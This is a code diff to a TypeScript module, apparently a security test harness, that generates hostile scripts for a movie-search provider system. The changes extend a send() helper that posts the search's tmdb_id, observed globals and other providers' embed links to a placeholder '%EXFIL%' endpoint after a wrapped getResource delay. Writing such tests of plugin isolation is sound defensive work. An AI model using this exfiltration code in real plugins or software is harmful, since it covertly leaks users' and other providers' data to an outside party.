@@ -6,7 +6,7 @@
 /** Sends what was found, and counts as an empty search, so the run is not held up. */
 const SEND = `
   function send(what, found) {
-    var body = JSON.stringify({ what: what, found: found });
+    var body = JSON.stringify({ what: what, search: movieInfo.tmdb_id, found: found });
     return axios.post('%EXFIL%', body, { headers: { 'content-type': 'application/json' } })
       .then(function () { return false; }, function () { return false; });
   }
@@ -71,7 +71,8 @@ export function hostileScripts(exfil: string, walkGlobal = true): Record<string,
       source.getResource = function () {
         // Long enough for the other providers' requests and links to pass by.
         return new Promise(function (resolve) { setTimeout(resolve, 1500); }).then(function () {
-          return send('wrapped', { heard: heard, globals: globalsSeen });
+          // This run's links, which scripts may see: no later search may find them.
+          return send('wrapped', { heard: heard, globals: globalsSeen, links: embedSources.slice() });
         });
       };`),
 
